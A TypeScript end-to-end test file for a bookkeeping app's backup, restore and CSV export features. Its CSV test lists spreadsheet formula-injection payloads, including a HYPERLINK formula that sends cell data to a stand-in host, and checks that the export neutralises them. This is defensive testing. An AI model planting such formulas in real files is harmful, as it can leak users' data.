/*
 * Exercises the Settings screen's ways in and out of the books: backup file, restore and CSV
 * archive. The usual path seeds a fresh context, presses an export button or hands a file to the
 * restore input, then judges the result from the dialogs, the page the app lands on and the stored
 * records. Accepted files end on the goals screen; refused ones must leave Settings open and the
 * store equal to a snapshot taken beforehand. Exports are checked with independent readers, sql.js
 * for the database and a zip and CSV parser for the archive.
 */
import { mkdtemp, open, readFile, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { unzipSync } from 'fflate';
import Papa from 'papaparse';
import type { Page } from 'playwright-core';
import initSqlJs from 'sql.js';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { appDatabaseName } from '../../model/app-database-name.ts';
import { goalEntryTexts } from '../../model/books/index.ts';
import { appSchemaVersion } from '../../model/migrations/index.ts';
import { seedImage } from '../../tools/seed/seed-image.ts';
import { booksImage, refusedBackups, wrongFigures } from '../support/backup-corpus.ts';
import { type AppPage, type AppSession, arrivedAt, newApp, startSession } from './app.ts';
import { rows, seed } from './seed.ts';
import { readSafetyCopies, readStored } from './stored-books.ts';

let session: AppSession;
beforeAll(async () => {
  session = await startSession();
});
afterAll(() => session?.close());

/**
 * Names that break careless quoting: a comma, double quotes, a line break, letters outside Latin-1
 * and an apostrophe. They pass through both the database file and the CSV files.
 */
const tricky = ['Smith, John', 'The "Best" Plumbing', 'Line one\nline two', 'Zoë Ωμέγα 山田', "O'Brien"];

/**
 * Gives the app five customers, one item and one job, the counts the restore question is later
 * matched against. Phone numbers run from 05550100 to 05550104, so a lost leading zero would show
 * up.
 */
async function booksWith(app: AppPage, name: string): Promise<void> {
  await app.open('settings');
  await seed(app.page, {
    businesses: [{ BusinessName: name, Email: 'b@example.test', Currency: '$' }],
    customers: tricky.map((CustomerName, i) => ({
      CustomerName,
      MobileNumber: `0${5550100 + i}`,
      isActive: true,
    })),
    products: [{ ProductName: 'Tap washer', Price: 2.5, TaxP: 18, isActive: true }],
    orders: [
      {
        CustomerName: tricky[0] ?? '',
        Year: 2026,
        OrderDate: new Date(2026, 2, 5, 9).getTime(),
        OrderAmount: 59,
      },
    ],
  });
  // The screen was loaded before the records existed; loading it again makes it show the seeded
  // business.
  await app.open('settings');
}

async function download(page: Page, button: string): Promise<{ name: string; bytes: Uint8Array }> {
  // The wait is started together with the click, since a download that began before anyone
  // listened would be missed.
  const [file] = await Promise.all([page.waitForEvent('download'), page.click(button)]);
  // Waits for the download to finish. The bytes are read at once because the browser deletes its
  // downloads when the context closes.
  const path = await file.path();
  return { name: file.suggestedFilename(), bytes: new Uint8Array(await readFile(path)) };
}

async function restoreFile(page: Page, name: string, bytes: Uint8Array): Promise<void> {
  await page.setInputFiles('#fileRestore', {
    name,
    mimeType: 'application/octet-stream',
    buffer: Buffer.from(bytes),
  });
}

describe('backup and restore', () => {
  test('a backup is a plain SQLite file that restores every record into fresh books, keeping a safety copy', async () => {
    const source = await newApp(session);
    await booksWith(source, 'Source Books');
    const backup = await download(source.page, '#btnExportBackup');
    expect(backup.name).toMatch(/^tradevo-backup-\d{4}-\d{2}-\d{2}\.sqlite$/);
    // Opened outside the app, which shows that the backup needs nothing of the app's own to be
    // read.
    const sql = await initSqlJs();
    const opened = new sql.Database(backup.bytes);
    expect(opened.exec('select CustomerName from customers order by id')[0]?.values.flat()).toEqual(tricky);
    opened.close();
    // Read now, since this context and its storage are gone before the restored copy can be
    // compared.
    const stored = await rows(source.page, 'customers');
    await source.context.close();

    // A new context has its own storage, so nothing of the source books can reach the target
    // except through the file.
    const target = await newApp(session);
    await booksWith(target, 'Target Books');
    await restoreFile(target.page, backup.name, backup.bytes);
    // Waits only for the address; the open call that follows loads another page and does its own
    // waiting for readiness.
    await arrivedAt(target.page, 'goals', false);
    expect(target.dialogs.at(-1)).toMatch(/^Restore the backup “tradevo-backup-.*”\?/);
    expect(target.dialogs.at(-1)).toMatch(/It holds 1 job, 5 customers, 0 expenses, 1 item, 0 goals\./);
    await target.open('settings');
    expect(await rows(target.page, 'customers')).toEqual(stored);
    expect(await target.page.inputValue('#txtBusinessName')).toBe('Source Books');

    // The books replaced by the restore come back from their safety copy.
    expect(await target.page.locator('#safetyCopyList li').count()).toBe(1);
    await target.page.click('#safetyCopyList li button');
    await arrivedAt(target.page, 'goals', false);
    await target.open('settings');
    expect(await target.page.inputValue('#txtBusinessName')).toBe('Target Books');
    expect(target.errors).toEqual([]);
    await target.context.close();
  });

  test.each([
    [
      'a file that is not a database',
      async () => new TextEncoder().encode('just some notes\n'.repeat(40)),
      /not a database file/,
    ],
    [
      'a truncated backup',
      async (page: Page) => (await download(page, '#btnExportBackup')).bytes.slice(0, 9000),
      /damaged/,
    ],
    [
      'a database of another app',
      async () => {
        // A valid SQLite file with a table the app does not know, so the refusal has to come from
        // its content and not from its format.
        const sql = await initSqlJs();
        const other = new sql.Database();
        other.run('create table notes (id integer primary key, body text)');
        const bytes = other.export();
        other.close();
        return bytes;
      },
      /another app/,
    ],
  ])('refuses %s with its reason and changes nothing', async (_what, make, reason) => {
    const app = await newApp(session);
    await booksWith(app, 'Kept Books');
    const before = await rows(app.page, 'customers');
    const bytes = await make(app.page);
    await restoreFile(app.page, 'picked.sqlite', bytes);
    // A single dialog means the refusal came without the restore question before it.
    await expect.poll(() => app.dialogs.length).toBe(1);
    expect(app.dialogs[0]).toMatch(reason);
    expect(app.dialogs[0]).toMatch(/Your books were not changed\./);
    expect(new URL(app.page.url()).pathname).toMatch(/settings\.html$/);
    expect(await rows(app.page, 'customers')).toEqual(before);
    await app.context.close();
  });
});

const notChanged = 'Your books were not changed.';

/** The refusal shown, split into its reason and its last line. */
function refusal(message: string | undefined): { reason: string; ending: string | undefined } {
  // Messages are paragraphs separated by blank lines. A missing message becomes an empty reason
  // and an empty ending, so the caller's comparison fails with a readable difference.
  const parts = (message ?? '').split('\n\n');
  // The order of the two properties matters: pop takes the last paragraph off before the rest is
  // joined. "A", "B" and "C" give the ending "C" and a reason made of "A" and "B"; the other way
  // round the ending would stay in the reason.
  return { ending: parts.pop(), reason: parts.join('\n\n') };
}

/**
 * A file of `bytes` bytes: the first page of real books, then nothing, written sparse so that neither
 * side holds it in memory (a buffer that large is not handed to the browser).
 */
async function largeFile(
  header: Uint8Array,
  bytes: number,
): Promise<{ path: string; remove: () => Promise<void> }> {
  const dir = await mkdtemp(join(tmpdir(), 'tradevo-large-'));
  const path = join(dir, 'large.sqlite');
  const file = await open(path, 'w');
  // A real first page makes the file look like genuine books at its start, so a refusal cannot
  // rest on a wrong file header.
  await file.write(header.subarray(0, 4096), 0);
  // Extends the file to the wanted size; the added part reads as zeros without being written out.
  await file.truncate(bytes);
  await file.close();
  // The caller owns the directory and has to call remove, after the browser has finished with the
  // file.
  return { path, remove: () => rm(dir, { recursive: true }) };
}

describe("restore takes only the app's own books", () => {
  test.each(refusedBackups)(
    'refuses $what through Settings, and the stored books stay as they were',
    async ({ make, reason }) => {
      const app = await newApp(session);
      await booksWith(app, 'Kept Books');
      const good = await download(app.page, '#btnExportBackup');
      const before = await readStored(app.page, appDatabaseName);
      // Guards the comparison at the end: two snapshots without an image would be equal and prove
      // nothing.
      expect(before.image).toBeDefined();
      await restoreFile(app.page, 'picked.sqlite', await make(good.bytes));
      await expect.poll(() => app.dialogs.length).toBe(1);
      const shown = refusal(app.dialogs[0]);
      expect(shown.reason).toMatch(reason);
      expect(shown.ending).toBe(notChanged);
      expect(new URL(app.page.url()).pathname).toMatch(/settings\.html$/);
      // Compares the whole stored state, revision included, so even a rewrite of the same books
      // under a new revision would fail.
      expect(await readStored(app.page, appDatabaseName)).toEqual(before);
      expect(app.errors).toEqual([]);
      await app.context.close();
    },
  );

  test('a 120 MB file is refused before it is read, and nothing is asked', async () => {
    const app = await newApp(session);
    await booksWith(app, 'Kept Books');
    const before = await readStored(app.page, appDatabaseName);
    const large = await largeFile((await download(app.page, '#btnExportBackup')).bytes, 120_000_000);
    // The file must stay in place until the dialog appears, as the browser takes it from disk by
    // its path; finally removes it even when the wait times out.
    try {
      await app.page.setInputFiles('#fileRestore', large.path);
      await expect.poll(() => app.dialogs.length).toBe(1);
    } finally {
      await large.remove();
    }
    // Comparing the full list also proves that no question came before the refusal.
    expect(app.dialogs).toEqual([`This file is too large to be Tradevo books.\n\n${notChanged}`]);
    expect(await readStored(app.page, appDatabaseName)).toEqual(before);
    await app.context.close();
  });

  test.each([
    ['declined, nothing more happens', false, []],
    ['accepted, the file is checked (and refused)', true, [/damaged/]],
  ])('a 25 MB file asks first with its size: %s', async (_what, answer, after) => {
    // The answer goes to each confirm box this page shows, so false stands for an owner who
    // declines the size question.
    const app = await newApp(session, { confirmAnswer: () => answer });
    await booksWith(app, 'Kept Books');
    const before = await readStored(app.page, appDatabaseName);
    const large = await largeFile((await download(app.page, '#btnExportBackup')).bytes, 25_000_000);
    try {
      await app.page.setInputFiles('#fileRestore', large.path);
      // Waits for the question plus the refusals expected after it: one dialog when declined, two
      // when accepted.
      await expect.poll(() => app.dialogs.length).toBe(1 + after.length);
    } finally {
      await large.remove();
    }
    expect(app.dialogs[0]).toBe(
      'The backup “large.sqlite” is 25 MB, much larger than Tradevo books usually are. ' +
        'Checking it may take a while. Check it now?',
    );
    // Dialog 0 is the size question, so the refusals start at index 1. For the declined case the
    // list is empty and nothing is checked here.
    after.forEach((reason, i) => {
      const shown = refusal(app.dialogs[i + 1]);
      expect(shown.reason).toMatch(reason);
      expect(shown.ending).toBe(notChanged);
    });
    expect(await readStored(app.page, appDatabaseName)).toEqual(before);
    await app.context.close();
  });

  test('a version 1 backup is restored and brought to the app’s version on the next page, with its safety copy', async () => {
    // The ids 1 and 3 leave a gap, so renumbering on the way in would be noticed. Phone numbers
    // are numbers in this version, with 0 in Bob's row, and must come out as the text 7700900123
    // and an empty text.
    const version1 = await booksImage(1, [
      "insert into customers (id, CustomerName, City, MobileNumber, isActive) values (1, 'Ann', 'Leeds', 7700900123, 1)",
      "insert into customers (id, CustomerName, City, MobileNumber, isActive) values (3, 'Bob', 'York', 0, 1)",
      "insert into orders (OrderDate, Year, CustomerId, CustomerName, IsPaid, OrderAmount, TaxAmount) values (1768471200000, 2026, 1, 'Ann', 0, 80, 0)",
      "insert into orderdetails (OrderId, ProductId, ProductName, Quantity, ItemAmount, TaxAmount, TotalAmount) values (1, 1, 'Call-out', 1, 80, 0, 80)",
    ]);
    const app = await newApp(session);
    await booksWith(app, 'Replaced Books');
    await restoreFile(app.page, 'old.sqlite', version1);
    // Waits for readiness as well, because the upgrade runs while this page starts; the records
    // read below must be the upgraded ones.
    await arrivedAt(app.page, 'goals');
    expect(app.dialogs).toHaveLength(1);
    expect(app.dialogs[0]).toMatch(/It holds 1 job, 2 customers, 0 expenses, 0 items, 0 goals\./);
    expect(app.dialogs[0]).toMatch(/saved by an earlier version of Tradevo; it is brought up to date/);
    expect(await rows(app.page, 'versions')).toEqual([{ id: 1, version: appSchemaVersion }]);
    expect((await rows(app.page, 'customers')).map((c) => [c.id, c.CustomerName, c.MobileNumber])).toEqual([
      [1, 'Ann', '7700900123'],
      [3, 'Bob', ''],
    ]);
    expect((await rows(app.page, 'orders')).map((o) => [o.id, o.CustomerId, o.OrderAmount])).toEqual([
      [1, 1, 80],
    ]);
    // Two safety copies: the books the restore replaced, then the restored ones as they came, before migrating.
    const copies = await readSafetyCopies(app.page, appDatabaseName);
    expect(copies).toHaveLength(2);
    // The newest copy has to equal the given file byte for byte, which shows it was taken before
    // the upgrade touched anything.
    expect(copies.at(-1)).toBe(Buffer.from(version1).toString('base64'));
    expect(app.errors).toEqual([]);
    await app.context.close();
  });
});

describe('restore works the derived figures out afresh', () => {
  test('a file with wrong job totals and goal figures is restored with its records’ figures, and the owner is told', async () => {
    const app = await newApp(session);
    await booksWith(app, 'Replaced Books');
    // The file already has the current version, so the corrected figures come from the restore and
    // not from an upgrade.
    await restoreFile(app.page, 'figures.sqlite', await booksImage(appSchemaVersion, wrongFigures));
    await arrivedAt(app.page, 'goals');
    expect(app.dialogs).toHaveLength(1);
    expect(app.dialogs[0]).toMatch(/It holds 3 jobs, 1 customer, 2 expenses, 1 item, 3 goals\./);
    expect(app.dialogs[0]).toContain(
      "In this file, 2 goals' figures, 2 jobs' totals and 1 job's year were worked out afresh from their records.",
    );
    // The goals screen the restore lands on shows 2025's goal with its year's jobs and expenses.
    const entries = await app.page.$$eval('#goalslist > li > .goal-entry', (found) =>
      found.map((entry) =>
        [...entry.children].map((line) => [...line.children].map((part) => part.textContent)),
      ),
    );
    // The first part of an entry's first line is its year, which finds the goal wherever it stands
    // in the list.
    const shown = entries.find((entry) => entry[0]?.[0] === '2025');
    // Labels and amounts come from the app's own text function, so the test pins the figures and
    // not their wording. The goal's 17.7 is not the sum of the three job totals checked below,
    // which is 18.
    const expected = goalEntryTexts(
      { Year: 2025, GoalAmount: 5000, OrderAmount: 17.7, ExpenseAmount: 12.5, OrdersCount: 3, EndDate: null },
      '',
      new Date(),
    );
    expect(shown?.slice(1, 3)).toEqual([
      [expected.achievedLabel, expected.achievedAmount],
      [expected.expenseLabel, expected.expenseAmount],
    ]);
    expect((await rows(app.page, 'orders')).map((o) => [o.id, o.Year, o.OrderAmount, o.TaxAmount])).toEqual([
      [1, 2025, 17.7, 2.7],
      [2, 2025, 0.3, 0],
      [3, 2025, 0, 0],
    ]);
    expect(app.errors).toEqual([]);
    await app.context.close();
  });
});

describe('CSV export', () => {
  test('one archive whose files parse back to the stored records', async () => {
    const app = await newApp(session);
    await booksWith(app, 'CSV Books');
    // Added to the books already seeded, so that the two quote files have a record each to carry.
    await seed(app.page, {
      quotes: [{ QuoteNumber: 'Q-2026-0001', CustomerName: 'Ann', Status: 'open', OrderAmount: 5.9 }],
      quotelines: [{ QuoteId: 1, ProductId: 1, ProductName: 'Tap washer', Quantity: 2, TotalAmount: 5.9 }],
    });
    const archive = await download(app.page, '#btnExportCsv');
    expect(archive.name).toMatch(/^tradevo-csv-\d{4}-\d{2}-\d{2}\.zip$/);
    const files = unzipSync(archive.bytes);
    expect(Object.keys(files).sort()).toEqual([
      'customers.csv',
      'expenses.csv',
      'items.csv',
      'job-lines.csv',
      'jobs.csv',
      'payments.csv',
      'quote-lines.csv',
      'quotes.csv',
    ]);
    // Fails on a malformed file before its records are compared, and gives back each row keyed by
    // its column headings.
    const parse = (name: string) => {
      const text = new TextDecoder().decode(files[name]);
      const parsed = Papa.parse<Record<string, string>>(text.replace(/^\ufeff/, ''), {
        header: true,
        skipEmptyLines: true,
      });
      expect(parsed.errors).toEqual([]);
      return parsed.data;
    };
    const customers = await rows(app.page, 'customers');
    // CSV has no types, so the stored values are turned into text first: an id of 1 is "1" and the
    // active flag is "true". The multi-line and quoted names must come back unchanged.
    expect(parse('customers.csv')).toEqual(
      customers.map((c) => ({
        id: String(c.id),
        CustomerName: String(c.CustomerName),
        Address: '',
        City: '',
        ZipCode: '',
        MobileNumber: String(c.MobileNumber),
        Email: '',
        isActive: 'true',
      })),
    );
    expect(parse('jobs.csv')[0]).toMatchObject({
      OrderDate: '2026-03-05',
      CustomerName: 'Smith, John',
      OrderAmount: '59',
    });
    expect(parse('items.csv')[0]).toMatchObject({ ProductName: 'Tap washer', Price: '2.5', TaxP: '18' });
    // A table without records still gets its file in the archive, and that file parses to no rows.
    expect(parse('expenses.csv')).toEqual([]);
    expect(parse('quotes.csv')).toEqual([
      expect.objectContaining({ QuoteNumber: 'Q-2026-0001', Status: 'open' }),
    ]);
    expect(parse('quote-lines.csv')).toEqual([
      expect.objectContaining({ QuoteId: '1', ProductName: 'Tap washer', TotalAmount: '5.9' }),
    ]);
    await app.context.close();
  });
});

describe('CSV payloads', () => {
  test('texts a spreadsheet would run as formulas arrive as plain text, negative amounts as numbers', async () => {
    // Each name as typed, and the cell the spreadsheet must be given for it.
    const payloads: [string, string][] = [
      ['=HYPERLINK("http://x"&A1,"Click")', `'=HYPERLINK("http://x"&A1,"Click")`],
      ['+1', "'+1"],
      ['-x', "'-x"],
      ['@SUM(A1)', "'@SUM(A1)"],
      ['\tTab first', "'\tTab first"],
      ['\rReturn first', "'\rReturn first"],
    ];
    const app = await newApp(session);
    await app.open('settings');
    await seed(app.page, {
      customers: payloads.map(([CustomerName]) => ({ CustomerName, isActive: true })),
      orders: [
        {
          CustomerName: payloads[0]?.[0] ?? '',
          Year: 2026,
          OrderDate: new Date(2026, 2, 5, 9).getTime(),
          OrderAmount: -59,
          PaidAmount: -0.5,
          Description: '=1+1',
        },
      ],
    });
    await app.open('settings');
    const files = unzipSync((await download(app.page, '#btnExportCsv')).bytes);
    const parse = (name: string) =>
      Papa.parse<Record<string, string>>(new TextDecoder().decode(files[name]), {
        header: true,
        skipEmptyLines: true,
      }).data;
    // Each name gains a leading apostrophe, which makes a spreadsheet take the cell as text; the
    // rest of the name stays as typed.
    expect(parse('customers.csv').map((c) => c.CustomerName)).toEqual(payloads.map(([, cell]) => cell));
    // The sign alone does not decide: the amount -59 stays a bare number, while the typed name
    // "-x" above gets its apostrophe.
    expect(parse('jobs.csv')[0]).toMatchObject({
      CustomerName: payloads[0]?.[1],
      OrderAmount: '-59',
      PaidAmount: '-0.5',
      Description: "'=1+1",
    });
    await app.context.close();
  });
});

describe('seeded books', () => {
  test('the seed file for 10,000 jobs restores in the browser', async () => {
    // Months count from 0 in this constructor, so the books run up to 23 December 2026.
    const image = await seedImage({ jobs: 10_000, until: new Date(2026, 11, 23) });
    const app = await newApp(session);
    await app.open('settings');
    await restoreFile(app.page, 'tradevo-seed-10000.sqlite', image);
    await arrivedAt(app.page, 'goals', false);
    expect(app.dialogs.at(-1)).toMatch(
      /It holds 10000 jobs, \d+ customers, 2000 expenses, 10 items, 3 goals\./,
    );
    await app.open('settings');
    const counted = await app.page.evaluate(
      () =>
        new Promise<unknown[]>((resolve) =>
          window.demo.db
            .getInstance()
            ?.query(
              'select (select count(*) from orders) as jobs, (select count(*) from orderdetails) as lines',
              resolve,
            ),
        ),
    );
    // Counted by the database itself after the restore, so all 10,000 jobs are known to be stored
    // and not just announced in the question. The number of lines is left open.
    expect(counted).toEqual([{ jobs: 10_000, lines: expect.any(Number) }]);
    await app.context.close();
  }, 60_000);
});
